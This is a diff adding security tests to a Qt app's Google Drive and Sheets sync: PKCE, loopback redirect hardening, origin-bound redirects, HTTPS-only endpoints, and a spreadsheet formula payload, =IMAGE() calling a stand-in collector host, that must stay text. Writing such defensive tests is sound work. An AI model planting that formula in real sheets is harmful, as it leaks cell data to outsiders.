@@ -4,6 +4,7 @@
 #include "core/platform/preferences_store.h"
 #include "app/wiring/core_providers.h"
 #include "features/library/domain/recording.h"
+#include "features/sync/data/google_authorized_client.h"
 #include "features/sync/data/google_drive_service.h"
 #include "features/sync/data/windows_dpapi_token_store.h"
 #include "app/wiring/sync_providers.h"
@@ -11,6 +12,7 @@
 #include "support/run_task.h"
 #include "support/temp_profile.h"
 
+#include <QCryptographicHash>
 #include <QFile>
 #include <QJsonDocument>
 #include <QRegularExpression>
@@ -108,12 +110,15 @@ private Q_SLOTS:
         const auto asked = QUrlQuery(opened).queryItems(QUrl::FullyDecoded);
         QStringList names;
         for (const auto& item : asked) names << item.first;
-        QCOMPARE(names, (QStringList{"client_id", "redirect_uri", "response_type", "scope", "access_type", "prompt", "state"}));
+        QCOMPARE(names, (QStringList{"client_id", "redirect_uri", "response_type", "scope", "access_type", "prompt", "state",
+                                     "code_challenge", "code_challenge_method"}));
         const QUrlQuery query(opened);
         auto value = [&](const char* name) { return query.queryItemValue(QLatin1String(name), QUrl::FullyDecoded); };
         QCOMPARE(value("client_id"), QStringLiteral("station-client.apps.googleusercontent.com"));
         const QString redirectUri = value("redirect_uri");
-        QVERIFY2(QRegularExpression(QStringLiteral("^http://localhost:[1-9][0-9]*$")).match(redirectUri).hasMatch(),
+        // The address the listener is on, never "localhost" (which may go to [::1]), with an
+        // unguessable path.
+        QVERIFY2(QRegularExpression(QStringLiteral("^http://127\\.0\\.0\\.1:[1-9][0-9]*/[A-Za-z0-9_-]{43}$")).match(redirectUri).hasMatch(),
                  qPrintable(redirectUri));
         QCOMPARE(value("response_type"), QStringLiteral("code"));
         QCOMPARE(value("scope"), QStringLiteral("https://www.googleapis.com/auth/drive.file https://www.googleapis.com/auth/spreadsheets"));
@@ -134,19 +139,41 @@ private Q_SLOTS:
         // The code exchange, then the spreadsheet found or created with its title row.
         QCOMPARE(m_google->routes(), (QStringList{"POST /token", "GET /drive/v3/files", "POST /v4/spreadsheets",
                                                   "PUT /v4/spreadsheets/sheet-1/values/Sheet1%21A1"}));
-        const auto& exchange = m_google->requests().at(0);
+        const test::RecordedRequest exchange = m_google->requests().at(0); // a copy: more requests follow
         QCOMPARE(exchange.headers.value("content-type"), QByteArray("application/x-www-form-urlencoded"));
+        const QString verifier = exchange.form().value(5).second;
         QCOMPARE(exchange.form(), (QList<QPair<QString, QString>>{
                                       {"client_id", "station-client.apps.googleusercontent.com"},
                                       {"client_secret", "station-secret"},
                                       {"code", m_google->authorizationCode},
                                       {"grant_type", "authorization_code"},
-                                      {"redirect_uri", redirectUri}}));
+                                      {"redirect_uri", redirectUri},
+                                      {"code_verifier", verifier}}));
+        // PKCE S256: a fresh verifier of 43 URL-safe characters; the request carried its digest only.
+        QVERIFY2(QRegularExpression(QStringLiteral("^[A-Za-z0-9_-]{43}$")).match(verifier).hasMatch(), qPrintable(verifier));
+        QVERIFY(verifier != state && verifier != QUrl(redirectUri).path().mid(1));
+        QCOMPARE(value("code_challenge_method"), QStringLiteral("S256"));
+        QCOMPARE(value("code_challenge"),
+                 QString::fromLatin1(QCryptographicHash::hash(verifier.toLatin1(), QCryptographicHash::Sha256)
+                                         .toBase64(QByteArray::Base64UrlEncoding | QByteArray::OmitTrailingEquals)));
+        QVERIFY(!opened.toString().contains(verifier));
+        // Whoever caught the code cannot use it without the verifier.
+        QNetworkAccessManager thief;
+        auto exchangeWith = [&](const QString& stolenVerifier) {
+            QList<QPair<QString, QString>> fields = exchange.form().mid(0, 5);
+            if (!stolenVerifier.isEmpty()) fields.append({QStringLiteral("code_verifier"), stolenVerifier});
+            return test::runTask(postForm(thief, m_google->options().tokenEndpoint, fields));
+        };
+        QCOMPARE(exchangeWith({}).status, 400);
+        const HttpAnswer guessed = exchangeWith(QString(verifier).replace(0, 1, verifier.at(0) == u'A' ? u'B' : u'A'));
+        QCOMPARE(guessed.status, 400);
+        QVERIFY(guessed.body.contains("Invalid code verifier."));
+        QCOMPARE(exchangeWith(verifier).status, 200); // the check refuses only a wrong verifier
         const auto& search = m_google->requests().at(1);
         QCOMPARE(search.query, (QList<QPair<QString, QString>>{{"q", sheetQuery}, {"spaces", "drive"}, {"fields", "files(id)"}}));
         QCOMPARE(search.headers.value("authorization"), QByteArray("Bearer ya29.first-access"));
         QCOMPARE(m_google->requests().at(2).body, QByteArray(R"({"properties":{"title":"Corvanta Packing Video Log"}})"));
-        QCOMPARE(m_google->requests().at(3).query, (QList<QPair<QString, QString>>{{"valueInputOption", "USER_ENTERED"}}));
+        QCOMPARE(m_google->requests().at(3).query, (QList<QPair<QString, QString>>{{"valueInputOption", "RAW"}}));
         const QJsonArray titles = m_google->sheetRows.value(QStringLiteral("sheet-1")).value(0);
         QCOMPARE(titles.size(), 10);
         QCOMPARE(titles.at(0).toString(), QStringLiteral("วันที่และเวลา"));
@@ -167,8 +194,6 @@ private Q_SLOTS:
         const QStringList exchanged{"POST /token"};
         QTest::newRow("consent refused") << int(Browser::refuse) << 0 << QByteArray()
                                          << QStringLiteral("Google ปฏิเสธการเข้าสู่ระบบ: access_denied") << QStringList();
-        QTest::newRow("state differs") << int(Browser::wrongState) << 0 << QByteArray()
-                                       << QStringLiteral("Google ไม่ส่งรหัสยืนยันกลับมา") << QStringList();
         QTest::newRow("empty code") << int(Browser::emptyCode) << 0 << QByteArray()
                                     << QStringLiteral("Google ไม่ส่งรหัสยืนยันกลับมา") << QStringList();
         QTest::newRow("browser cannot open") << int(Browser::cannotOpen) << 0 << QByteArray()
@@ -207,6 +232,37 @@ private Q_SLOTS:
             const QUrl redirect(QUrlQuery(m_google->openedAddresses.first()).queryItemValue(QStringLiteral("redirect_uri"), QUrl::FullyDecoded));
             QVERIFY(portIsFree(redirect.port()));
         }
+    }
+
+    void requestsOtherThanTheRedirectDoNotEndTheWait() {
+        // Another local program may reach the port first: a wrong path gets 404, the right path
+        // with a wrong or missing state 400, and the station goes on waiting for the real one.
+        auto google = service(Browser::strayFirst);
+        test::runTask(google->signIn());
+        QVERIFY(google->isSignedIn());
+        QCOMPARE(m_google->strayStatuses, (QList<int>{404, 404, 400, 400}));
+        QVERIFY(test::waitUntil([&] { return m_google->redirectPageStatus.has_value(); }));
+        QCOMPARE(*m_google->redirectPageStatus, 200);
+        QCOMPARE(m_google->requests().at(0).form().at(2),
+                 (QPair<QString, QString>{QStringLiteral("code"), m_google->authorizationCode}));
+    }
+
+    void aListenerOnTheIpv6LoopbackGetsNothing() {
+        // Another program bound to [::1] on the station's port, as "localhost" may resolve there.
+        QTcpServer squatter;
+        auto options = m_google->options();
+        const auto follow = options.openBrowser;
+        options.openBrowser = [&](const QUrl& address) {
+            const QUrl redirect(QUrlQuery(address).queryItemValue(QStringLiteral("redirect_uri"), QUrl::FullyDecoded));
+            if (!squatter.listen(QHostAddress::LocalHostIPv6, quint16(redirect.port()))) return false;
+            return follow(address);
+        };
+        GoogleDriveService google(tokenStore(), options);
+        test::runTask(google.signIn());
+        QVERIFY2(squatter.isListening(), "[::1] was bound on the same port");
+        QVERIFY(google.isSignedIn());
+        QVERIFY(test::waitUntil([&] { return m_google->redirectPageStatus.has_value(); }));
+        QVERIFY2(!squatter.hasPendingConnections(), "nothing reached the other listener");
     }
 
     void signInTimesOutAndReleasesThePort() {
@@ -350,7 +406,7 @@ private Q_SLOTS:
 
         QCOMPARE(requests.at(3).body, QByteArray(R"({"role":"reader","type":"anyone"})"));
         QCOMPARE(requests.at(4).queryValue(QStringLiteral("q")), sheetQuery);
-        QCOMPARE(requests.at(5).query, (QList<QPair<QString, QString>>{{"valueInputOption", "USER_ENTERED"}}));
+        QCOMPARE(requests.at(5).query, (QList<QPair<QString, QString>>{{"valueInputOption", "RAW"}}));
 
         const QString link = QStringLiteral("https://drive.google.com/file/d/file-3/view?usp=drivesdk");
         QCOMPARE(result, (GoogleDriveUploadResult{QStringLiteral("file-3"), link, link}));
@@ -493,6 +549,116 @@ private Q_SLOTS:
         QCOMPARE(m_google->sheetRows.value(QStringLiteral("sheet-1")).size(), 2); // the log row stays
     }
 
+    void aFormulaShapedCodeStaysText() {
+        auto google = signedIn();
+        Recording clip = recording(writeClip(QStringLiteral("f.mp4"), 1234));
+        clip.trackingNumber = QStringLiteral("=IMAGE(\"https://collector.example/x?\"&B2)");
+        clip.orderNumber = QStringLiteral("0012345");
+        test::runTask(google->uploadRecording(clip, QStringLiteral("+shop"), QStringLiteral("@desk"), {}));
+        const auto& append = m_google->requests().last();
+        QVERIFY(append.path.endsWith(QStringLiteral(":append")));
+        QCOMPARE(append.queryValue(QStringLiteral("valueInputOption")), QStringLiteral("RAW"));
+        const QJsonArray row = append.json().value(QStringLiteral("values")).toArray().at(0).toArray();
+        QVERIFY2(row.at(5).isString(), "the code goes as text");
+        QCOMPARE(row.at(5).toString(), clip.trackingNumber);
+        QCOMPARE(row.at(4).toString(), QStringLiteral("0012345"));
+        QCOMPARE(row.at(6).toString(), QStringLiteral("+shop"));
+        QVERIFY2(row.at(3).isDouble(), "the size stays a number");
+        QCOMPARE(row.at(3).toInteger(), 1234);
+        QCOMPARE(row.at(8).toString(), QStringLiteral("2.0 kg"));
+    }
+
+    // --- Transport ---
+
+    void redirectsStayWithinTheirOrigin_data() {
+        QTest::addColumn<bool>("refresh"); // the refresh-token POST, else an authorized GET
+        QTest::addColumn<bool>("otherHost");
+        QTest::newRow("bearer to another host") << false << true;
+        QTest::newRow("refresh token to another host") << true << true;
+        QTest::newRow("bearer within the origin") << false << false;
+    }
+
+    void redirectsStayWithinTheirOrigin() {
+        QFETCH(bool, refresh);
+        QFETCH(bool, otherHost);
+        test::FakeGoogleService other; // 127.0.0.1 on another port: another origin
+        signedIn();
+        auto google = service();
+        if (!refresh) {
+            QVERIFY(test::runTask(google->restoreSession()));
+            m_google->clearRequests();
+        }
+        const QString path = refresh ? QStringLiteral("/token") : QStringLiteral("/drive/v3/about");
+        const QUrl target((otherHost ? other.baseUrl() : m_google->baseUrl()).toString() +
+                          (refresh ? QStringLiteral("/token") : QStringLiteral("/drive/v3/about?fields=user(emailAddress)&moved=1")));
+        m_google->redirectNext(refresh ? QStringLiteral("POST") : QStringLiteral("GET"), path, 307, target);
+
+        if (refresh) {
+            QVERIFY2(!test::runTask(google->restoreSession()), "the refresh did not follow");
+        } else if (otherHost) {
+            QVERIFY2(failureOf(google->currentUserEmail()).contains(QStringLiteral("another host")), "refused");
+        } else {
+            QCOMPARE(test::runTask(google->currentUserEmail()), QStringLiteral("packer@example.com"));
+            // Qt may send the first request twice against this server; what matters is the moved one.
+            const auto& moved = m_google->requests().last();
+            QCOMPARE(moved.queryValue(QStringLiteral("moved")), QStringLiteral("1"));
+            QVERIFY(moved.headers.value("authorization").startsWith("Bearer ya29."));
+        }
+        QVERIFY2(other.requests().isEmpty(), "nothing, no token above all, reached the other host");
+    }
+
+    void endpointsMustBeHttpsUnlessLoopback_data() {
+        QTest::addColumn<QString>("url");
+        QTest::addColumn<bool>("accepted");
+        QTest::newRow("https") << "https://oauth2.googleapis.com/token" << true;
+        QTest::newRow("127.0.0.1") << "http://127.0.0.1:8080/token" << true;
+        QTest::newRow("::1") << "http://[::1]:8080/token" << true;
+        QTest::newRow("localhost") << "http://LocalHost:8080/token" << true;
+        QTest::newRow("plain http") << "http://oauth2.googleapis.com/token" << false;
+        QTest::newRow("loopback-looking name") << "http://127.0.0.1.nip.io/token" << false;
+        QTest::newRow("other scheme") << "ftp://127.0.0.1/token" << false;
+        QTest::newRow("empty") << "" << false;
+    }
+
+    void endpointsMustBeHttpsUnlessLoopback() {
+        QFETCH(QString, url);
+        QFETCH(bool, accepted);
+        bool passed = true;
+        try {
+            requireSecureEndpoint(QUrl(url));
+        } catch (const AppError& error) {
+            passed = false;
+            QVERIFY2(error.message().startsWith(QStringLiteral("ที่อยู่บริการ Google ต้องเป็น https://")), qPrintable(error.message()));
+        }
+        QCOMPARE(passed, accepted);
+    }
+
+    void anInsecureEndpointIsRefusedBeforeAnyRequest_data() {
+        QTest::addColumn<int>("which");
+        QTest::newRow("authorization") << 0;
+        QTest::newRow("token") << 1;
+        QTest::newRow("drive") << 2;
+        QTest::newRow("upload") << 3;
+        QTest::newRow("sheets") << 4;
+    }
+
+    void anInsecureEndpointIsRefusedBeforeAnyRequest() {
+        QFETCH(int, which);
+        signedIn();
+        auto options = m_google->options();
+        QUrl* endpoints[] = {&options.authEndpoint, &options.tokenEndpoint, &options.driveApi, &options.uploadApi,
+                             &options.sheetsApi};
+        QUrl& insecure = *endpoints[which];
+        insecure.setHost(QStringLiteral("google.example"));
+        GoogleDriveService google(tokenStore(), options);
+        const QString expected = QStringLiteral("ที่อยู่บริการ Google ต้องเป็น https:// (ตั้งค่าใน [google] ของ corvanta.conf): ") +
+                                 insecure.toString();
+        QCOMPARE(failureOf(google.signIn()), expected);
+        QCOMPARE(failureOf(google.restoreSession()), expected);
+        QVERIFY2(m_google->openedAddresses.size() == 1, "no browser opened after the first sign-in");
+        QVERIFY2(m_google->requests().isEmpty(), "no request made");
+        QVERIFY2(storedValue().has_value(), "the stored token stays");
+    }
 
     // --- Container entry ---
 
